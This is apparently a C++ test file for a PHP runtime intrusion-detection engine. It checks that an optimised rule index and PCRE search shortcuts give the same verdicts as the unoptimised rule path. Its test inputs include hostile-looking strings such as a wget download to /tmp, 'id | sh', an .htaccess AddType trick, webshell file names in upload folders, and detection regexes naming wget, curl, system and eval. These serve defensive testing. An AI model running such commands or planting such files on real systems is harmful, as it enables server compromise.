// The decision path with its rule index and start optimisations against the
// same calls judged the old way (every rule tried, every expression run
// without start optimisation): fixed-seed requests over generated sources,
// the verdict scenarios and the examples must give the same result record
// and the same call text on every call. Also the two text analyses the index
// rests on, and the expressions whose result the start optimisations would
// change.
#include <gtest/gtest.h>

#include <cstring>
#include <iterator>
#include <random>
#include <string>
#include <vector>

#include <pcre.h>

#include "expression_facts.h"
#include "first_byte_index.h"
#include "generated_sources.h"
#include "tricky_detections.h"
#include "installed_rules.h"
#include "stored_pcre.h"
#include "tavo_storage.h"

namespace {

using tavo_test::generated_call;
using tavo_test::installed_rules;

std::string start_list(const tavo::expression_facts& f) {
    if (f.start_byte_count() > 64) return "*";
    std::string s;
    for (int b = 0; b < 256; ++b)
        if (f.may_start_with(static_cast<unsigned char>(b))) s += static_cast<char>(b);
    return s;
}

TEST(ExpressionFacts, TrickyDetectionsAsPcreReadsThem) {
    for (const tavo_test::tricky_detection& c : tavo_test::TRICKY_DETECTIONS) {
        SCOPED_TRACE(c.text);
        tavo::expression_facts f;
        ASSERT_TRUE(tavo::expression_facts_of_text(c.text, 0, &f));
        EXPECT_EQ(start_list(f), c.starts);
        EXPECT_EQ(f.may_match_empty_text, c.empty);
        EXPECT_EQ(f.required_byte, c.required);
    }
    tavo::expression_facts f;
    EXPECT_FALSE(tavo::expression_facts_of_text("(x", 0, &f));
    EXPECT_EQ(start_list(f), "*");  // what does not compile lets everything through
    EXPECT_TRUE(f.may_match_empty_text);
}

// The facts never rule out a text that matches: every tricky detection run
// anchored on texts of every first byte, with and without the required byte.
TEST(ExpressionFacts, NoMatchingTextIsRuledOut) {
    const char* tails[] = {"", "|", "|D|", "\\|D", "(h", "<", "\n|E|#\n", "|D|x", "E|", "CE", "DE", "x"};
    for (const tavo_test::tricky_detection& c : tavo_test::TRICKY_DETECTIONS) {
        SCOPED_TRACE(c.text);
        const char* error = nullptr;
        int offset = 0;
        pcre* re = pcre_compile(c.text, 0, &error, &offset, nullptr);
        ASSERT_NE(re, nullptr);
        tavo::expression_facts f;
        ASSERT_TRUE(tavo::expression_facts_of(re, c.text, &f));
        for (int b = -1; b < 256; ++b)
            for (const char* tail : tails) {
                std::string text = b < 0 ? std::string() : std::string(1, static_cast<char>(b)) + tail;
                int ovector[30];
                if (pcre_exec(re, nullptr, text.data(), static_cast<int>(text.size()), 0,
                              PCRE_ANCHORED | PCRE_NO_START_OPTIMIZE, ovector, 30) < 0)
                    continue;
                SCOPED_TRACE(testing::Message() << "text " << testing::PrintToString(text));
                if (text.empty()) EXPECT_TRUE(f.may_match_empty_text);
                else EXPECT_TRUE(f.may_start_with(static_cast<unsigned char>(text[0])));
                EXPECT_TRUE(f.text_holds_required(text.data(), text.size()));
            }
        pcre_free(re);
    }
}

TEST(RuleIndexTexts, StartOptimisationsOnlyWithoutVerbsAndCallouts) {
    const struct {
        const char* text;
        bool allowed;
    } cases[] = {
        {"^E\\|D\\|", true},
        {".*\\.(?:php|phtml)$", true},
        {"(?:wget|curl)\\s+http", true},
        {"(*COMMIT)abc", false},
        {"^a(*PRUNE)b", false},
        {"(*UTF8)x", false},
        {"a(?C1)b", false},
        {"a(?C)b", false},
        {"\\(*x", false},  // an escaped '(' before '*' is refused too: the scan is conservative
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        EXPECT_EQ(tavo::expression_allows_start_optimisation(c.text, std::strlen(c.text)), c.allowed);
    }
}

struct judged {
    tavo_recognizer_result result;
    std::string text_after;
};

char call_text[4096];

judged judge(const generated_call& c, const char* script, int level, int group, bool new_way) {
    tavo::tavo_decision_path.use_rule_index = new_way;
    tavo::tavo_decision_path.start_optimisations = new_way;
    tavo_set_cur_php_fname(script, nullptr, 1);
    std::memcpy(call_text, c.text.c_str(), c.text.size() + 1);
    tavo_free_func_params_new();
    for (const auto& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
    judged j{};
    tavo_check_chain(0, &j.result, 0, c.function.c_str(), call_text, c.text.size(), level, group);
    j.text_after = call_text;
    tavo::tavo_decision_path = {};
    return j;
}

// Judges every call both ways, under each script, level and group; returns
// how many fired (the new way), so a caller can see the trace did something.
int expect_same_verdicts(const std::vector<generated_call>& request, const std::vector<const char*>& scripts,
                         const std::vector<int>& levels, const std::vector<int>& groups) {
    int fired = 0;
    for (const char* script : scripts)
        for (int level : levels)
            for (int group : groups)
                for (std::size_t i = 0; i < request.size(); ++i) {
                    const generated_call& c = request[i];
                    const judged old_way = judge(c, script, level, group, false);
                    const judged new_way = judge(c, script, level, group, true);
                    SCOPED_TRACE(testing::Message() << "call " << i << " " << c.function << " " << c.text.substr(0, 16)
                                                    << " script " << script << " level " << level << " group "
                                                    << group);
                    EXPECT_EQ(new_way.result.detected, old_way.result.detected);
                    EXPECT_EQ(new_way.result.kind, old_way.result.kind);
                    EXPECT_EQ(new_way.result.rule_id, old_way.result.rule_id);
                    EXPECT_EQ(new_way.result.action_hint, old_way.result.action_hint);
                    EXPECT_EQ(new_way.result.description, old_way.result.description);
                    EXPECT_EQ(new_way.result.recognizer, old_way.result.recognizer);
                    EXPECT_EQ(new_way.text_after, old_way.text_after);
                    fired += new_way.result.detected;
                }
    return fired;
}

// A request over other letters: the generated request with its letters
// mapped onto the given ones.
std::vector<generated_call> request_over(const std::string& letters, uint64_t seed, int calls) {
    std::vector<generated_call> request = tavo_test::generated_request(seed, calls);
    for (generated_call& c : request)
        for (char& ch : c.text)
            if (ch != '|') ch = letters[static_cast<unsigned char>(ch) % letters.size()];
    return request;
}

struct generated_root {
    tavo_test::TempDir sources;
    std::unique_ptr<installed_rules> rules;
    generated_root() {
        tavo_test::generated_shape shape;
        shape.rules = 1000;
        if (!tavo_test::write_generated_sources(sources.path(), shape)) return;
        rules = std::make_unique<installed_rules>(sources.path());
        rules->mark_as_danger("/var/www/html/wp-content/uploads/2024/shell.php");
    }
};

TEST(DecisionDifferential, GeneratedSourcesAgreeOnEveryCall) {
    generated_root root;
    ASSERT_TRUE(root.rules != nullptr && root.rules->ok());
    tavo_test::attached_rules attached(*root.rules);
    ASSERT_TRUE(attached.ok());
    tavo_recognizer_result first;
    tavo_check_chain_rinit(&first, 0, 0, 0, "/var/www/html/index.php");
    ASSERT_NE(tavo::current_rule_index(), nullptr);
    for (uint64_t seed : {1u, 2u, 3u}) {
        SCOPED_TRACE(seed);
        tavo_recognizer_result start;
        tavo_check_chain_rinit(&start, 0, 0, 0, "/var/www/html/index.php");
        std::vector<generated_call> request = tavo_test::generated_request(seed, 160);
        // And calls no rule starts with.
        for (std::size_t i = 0; i < request.size(); i += 7) request[i].text[0] = 'x';
        const int fired = expect_same_verdicts(request, {"/var/www/html/index.php", "/srv/other/a.php"}, {0, 3, 4},
                                               {0, 4, 5});
        EXPECT_GT(fired, 0);
    }
}

TEST(DecisionDifferential, ScenarioAndExampleRulesAgreeOnEveryCall) {
    const struct {
        std::string sources;
        const char* script_rules;
        std::string letters;
    } sets[] = {
        {std::string(FIXTURES_DIR) + "/verdict-scenarios", "script_rules.yaml", "EDIFSMRX"},
        {EXAMPLES_DIR, nullptr, "EDIFSMCX"},
    };
    for (const auto& s : sets) {
        SCOPED_TRACE(s.sources);
        installed_rules rules(s.sources, s.script_rules);
        ASSERT_TRUE(rules.ok());
        rules.mark_as_danger("/var/www/html/wp-content/uploads/2024/shell.php");
        tavo_test::attached_rules attached(rules);
        ASSERT_TRUE(attached.ok());
        tavo_recognizer_result first;
    tavo_check_chain_rinit(&first, 0, 0, 0, "/var/www/html/index.php");
    ASSERT_NE(tavo::current_rule_index(), nullptr);
        for (uint64_t seed : {4u, 5u}) {
            const std::vector<generated_call> request = request_over(s.letters, seed, 120);
            expect_same_verdicts(request, {"/var/www/html/index.php", "/srv/app/index.php", "/srv/app/wl.php"},
                                 {0, 2}, {0, 2});
        }
    }
}

// The default rule set, with calls of its hooked functions carrying the
// parameters its conditions look at, from scripts its script conditions
// name: the index's function, script and parameter filters must keep
// every verdict.
TEST(DecisionDifferential, DefaultRulesAgreeOnEveryCall) {
    installed_rules rules(std::string(EXAMPLES_DIR) + "/../rules");
    ASSERT_TRUE(rules.ok());
    tavo_test::attached_rules attached(rules);
    ASSERT_TRUE(attached.ok());
    tavo_recognizer_result first;
    tavo_check_chain_rinit(&first, 0, 0, 0, "/srv/www/index.php");
    ASSERT_NE(tavo::current_rule_index(), nullptr);
    const struct {
        const char* function;
        char letter;
    } functions[] = {{"eval", 'E'},        {"base64_decode", 'D'}, {"include", 'I'},  {"require_once", 'I'},
                     {"system", 'S'},      {"popen", 'S'},         {"fopen", 'W'},    {"file_get_contents", 'W'},
                     {"file_put_contents", 'W'}, {"copy", 'W'},    {"move_uploaded_file", 'W'}, {"fwrite", 'W'},
                     {"fsockopen", 'N'},   {"curl_exec", 'U'},     {"mail", 'M'},     {"strlen", 'X'}};
    const char* const params[] = {"system(\"id\");", "$_GET['c']", "echo 1;", "eval($x);", "587", "127.0.0.1",
                                  "/srv/www/wp-content/uploads/2024/12/x.php", "/tmp/phpA1b2C3", "/tmp/x.php",
                                  "/srv/www/.user.ini", "AddType application/x-httpd-php .jpg", "<?php return 42;",
                                  "w", "r", "a+", "x", "php://input", "https://pastebin.com/raw/x",
                                  "http://example.com/", "id | sh", "wget http://e.example/x -O /tmp/x", "", "GIF89a"};
    const char* const scripts[] = {"/srv/www/index.php", "/srv/www/wp-content/uploads/2024/12/relay.php",
                                   "/srv/www/wso.php", "/tmp/phpA1b2C3", "/srv/www/wp-admin/includes/misc.php"};
    std::mt19937 rng(7);
    std::vector<generated_call> request;
    for (int n = 0; n < 1500; ++n) {
        const auto& f = functions[rng() % std::size(functions)];
        std::string text = std::string(1, f.letter) + "|";
        for (int k = static_cast<int>(rng() % 4); k > 0; --k) text += std::string(1, "EDISWNUM"[rng() % 8]) + "|";
        std::vector<std::string> args;
        for (int p = static_cast<int>(rng() % 4); p > 0; --p) args.emplace_back(params[rng() % std::size(params)]);
        request.push_back({f.function, text, args});
    }
    std::vector<const char*> script_list(std::begin(scripts), std::end(scripts));
    EXPECT_GT(expect_same_verdicts(request, script_list, {0, 3}, {0}), 0);
}

// The roads of the rule match test different things: the mail heuristic
// alone ignores the function list and every condition, an inclusion test
// ignores the script and parameter conditions. The index's filters must
// follow each road: a rule is skipped only for a test its road makes.
TEST(DecisionDifferential, EachRoadOfTheRuleMatchKeepsItsOwnTests) {
    tavo_test::TempDir sources;
    tavo_test::write_file(
        sources.file("rules.yaml"),
        "preffix:\n  - S: [system]\n  - I: [include]\n  - F: [fopen]\n  - M: [mail, fsockopen]\n"
        "rules_group:\n  - group:\n      group_id: 1\n      group_name: g\n      enabled: yes\n"
        "rules:\n"
        "  - rule:\n      id: 3101\n      detection: 'c:M'\n      check_mail: 1\n      funcname: system\n"
        "      script_ext: 'r:^/nowhere/'\n      check_buf: 'r:^nothing$'\n      group_id: 1\n      action: BLOCK\n"
        "  - rule:\n      id: 3102\n      detection: 'c:I'\n      check_block: 1\n      funcname: include\n"
        "      script_ext: 'r:^/nowhere/'\n      check_buf: 'r:^nothing$'\n      group_id: 1\n      action: BLOCK\n"
        "  - rule:\n      id: 3103\n      detection: 'c:S'\n      funcname: system\n      script_ext: 'r:^/srv/'\n"
        "      check_buf: 'r:^id\\b'\n      group_id: 1\n      action: BLOCK\n"
        "  - rule:\n      id: 3104\n      detection: 'c:F'\n      file_op_name: 'r:\\.php$'\n"
        "      file_op_content: 'r:^[wa]'\n      group_id: 1\n      action: BLOCK\n");
    // A marked file that exists, so that its real path is its mark's.
    const std::string marked = sources.file("shell.php");
    tavo_test::write_file(marked, "<?php\n");
    installed_rules rules(sources.path());
    ASSERT_TRUE(rules.ok());
    rules.mark_as_danger(marked);
    tavo_test::attached_rules attached(rules);
    ASSERT_TRUE(attached.ok());
    tavo_recognizer_result first;
    tavo_check_chain_rinit(&first, 0, 0, 0, "/srv/app/index.php");
    ASSERT_NE(tavo::current_rule_index(), nullptr);
    const std::vector<generated_call> calls = {
        {"mail", "M|", {"root@x", "s", "b"}},      {"fsockopen", "M|", {"mx.example", "25"}},
        {"fsockopen", "M|", {"mx.example", "80"}}, {"include", "I|", {marked}},
        {"include", "I|", {"/srv/app/lib.php"}},   {"system", "S|", {"id -a"}},
        {"system", "S|", {"ls"}},                  {"fopen", "F|", {"/srv/app/x.php", "w"}},
        {"fopen", "F|", {"/srv/app/x.php", "r"}},  {"fopen", "F|", {"/srv/app/x.txt", "a"}},
        {"fopen", "F|", {"/srv/app/x.php"}},       {"include", "I|", {}},
    };
    EXPECT_GT(expect_same_verdicts(calls, {"/srv/app/index.php", "/opt/other.php"}, {0}, {0}), 3);
}

// Rules whose expressions hold verbs: with start optimisations,
// "(*COMMIT)wget" would find "wget" inside "xx wget"; run from the start of
// the text, as it must, it commits at "x" and fails.
TEST(DecisionDifferential, ExpressionsWithVerbsKeepTheirResults) {
    tavo_test::TempDir sources;
    tavo_test::write_file(sources.file("rules.yaml"),
                          "preffix:\n  - S: [system]\n  - I: [include]\n  - F: [fopen]\n"
                          "rules_group:\n  - group:\n      group_id: 1\n      group_name: g\n      enabled: yes\n"
                          "rules:\n"
                          "  - rule:\n      id: 3001\n      detection: 'r:S\\|'\n"
                          "      check_buf: 'r:(*COMMIT)wget'\n      group_id: 1\n      action: BLOCK\n"
                          "  - rule:\n      id: 3002\n      detection: 'r:(*COMMIT)S\\|'\n"
                          "      check_buf: 'r:curl'\n      group_id: 1\n      action: BLOCK\n"
                          "  - rule:\n      id: 3003\n      detection: 'r:S\\|'\n"
                          "      check_buf: 'r:wget'\n      group_id: 1\n      action: BLOCK\n");
    installed_rules rules(sources.path());
    ASSERT_TRUE(rules.ok());
    tavo_test::attached_rules attached(rules);
    ASSERT_TRUE(attached.ok());
    tavo_recognizer_result first;
    tavo_check_chain_rinit(&first, 0, 0, 0, "/srv/app/index.php");
    ASSERT_NE(tavo::current_rule_index(), nullptr);
    const struct {
        const char* param;
        int rule_id;
    } cases[] = {{"xx wget", 3003}, {"wget x", 3001}, {"xx curl", 3002}, {"ls", 0}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.param);
        for (bool new_way : {false, true}) {
            const judged j = judge({"system", "S|I|", {c.param}}, "/srv/app/index.php", 0, 0, new_way);
            EXPECT_EQ(j.result.rule_id, c.rule_id) << (new_way ? "new way" : "old way");
        }
    }
}

// A search that skips what PCRE's study rules out (texts too short, start
// positions whose byte cannot start a match) finds what a search from the
// start of the text without start optimisation finds, result for result:
// lookbehinds and boundaries that read before a start position, anchors,
// either case of a first character, few and many start positions.
TEST(SearchFacts, SearchesFindWhatASearchFromTheStartFinds) {
    const char* expressions[] = {
        "(?:\\$_(?:GET|POST)\\b|(?<![\\w$>:\\\\])(?:system|exec|eval)\\s*\\(\\s*[$\"'])",
        "(?<=a)b", "(?<!a)b", "\\bexec\\b", "\\Bx", "x\\b", "(?m)^abc", "^abc", "abc$", "(?i)Abc", "(?i:e)x",
        "[$s]x", "x{3}", "(?=ab)", "(?!a)b", "(a|b)\\1c", "(?:/php[A-Za-z0-9]{6}$|^/(?:tmp|var/tmp)/[^/]+$)",
        "/(?:wp-content/uploads|uploads?)/", "^[waxc]|\\+", "\\.(?i:php\\d?|phtml)$", "(?s)e.x", "e\\nx", "a*",
        "\\Gab", "(?:(a)|b)(?(1)c|d)", "(?:^|/)\\.htaccess$", "^a|(?<=x)b", "^a|\\bb", "(?<!x)b|^c", "^c|b\\B",
        "(?(?<!x)b|c)",
    };
    const std::string many_e = std::string(200, 'e') + "eval($x)";
    const std::string sparse = std::string(300, '-') + "eval('x')" + std::string(40, '-');
    const std::string texts[] = {"", "b", "ab", "xab", "aab", "cb", "eval(", "xeval(", "$eval(\"", ":eval('x')",
                                 "exec", "exec x", "xexec", "xx", "xxx", "axxx", "abc", "xabc", "x\nabc", "ABC",
                                 "aBc", "$x", "sx", "Ex", "bbc", "aac", "bd", "/tmp/a/inc.php", "/tmp/inc.php",
                                 "/srv/uploads/a.php", "/x/phpAbC123", "w", "r", "a+", "x.PHP5", "e\nx", "ab\n",
                                 many_e, sparse, "$_GET['a']", "$_GETx", "xb", "c", "ab b", "xc", "bb",
                                 "/a/.htaccess", ".htaccess", "x.htaccess"};
    for (const char* expression : expressions) {
        SCOPED_TRACE(expression);
        const char* error = nullptr;
        int offset = 0;
        pcre* re = pcre_compile(expression, 0, &error, &offset, nullptr);
        ASSERT_NE(re, nullptr);
        tavo::search_facts facts;
        tavo::search_facts_of(re, expression, &facts);
        compiled_expr expr{};
        expr.compiled = reinterpret_cast<unsigned char*>(re);
        for (const std::string& text : texts) {
            SCOPED_TRACE(testing::PrintToString(text));
            int ovector[30];
            const int length = static_cast<int>(text.size());
            const int expected = pcre_exec(re, nullptr, text.data(), length, 0, PCRE_NO_START_OPTIMIZE, ovector, 30);
            EXPECT_EQ(tavo_stored_pcre_search_with_facts(expr, facts, text.data(), length), expected);
        }
        pcre_free(re);
    }
}

TEST(SearchFacts, WhatTheStudyTells) {
    const struct {
        const char* text;
        bool known;
        int min_length;
        bool start_bytes;
    } cases[] = {
        {"eval\\(", true, 5, true},       // a first character
        {"(?:exec|system)\\(", true, 5, true},  // a table of start bytes
        {"(?<=x)ab", true, 2, true},      // the lookbehind reads before the match
        {"\\Gab", true, 2, false},        // a run from another offset is another search
        {"(?i)ab", true, 2, true},
        {"^[waxc]|\\+", true, 1, true},   // no study table: the bytes of a match at the text's start
        {"^a|(?<=x)b", true, 1, false},   // ... unless something reads before the match
        {"^a|\\bb", true, 1, false},
        {"a*", false, 0, false},          // the empty text matches: nothing to skip
        {"(*COMMIT)ab", false, 0, false}, // a verb: nothing is relied on
        {"a(?C1)b", false, 0, false},
        {"(*UTF8)ab", false, 0, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        const char* error = nullptr;
        int offset = 0;
        pcre* re = pcre_compile(c.text, 0, &error, &offset, nullptr);
        ASSERT_NE(re, nullptr);
        tavo::search_facts facts;
        EXPECT_EQ(tavo::search_facts_of(re, c.text, &facts), c.known);
        EXPECT_EQ(facts.min_length, c.min_length);
        EXPECT_EQ(facts.start_bytes_known, c.start_bytes);
        pcre_free(re);
    }
}

}  // namespace
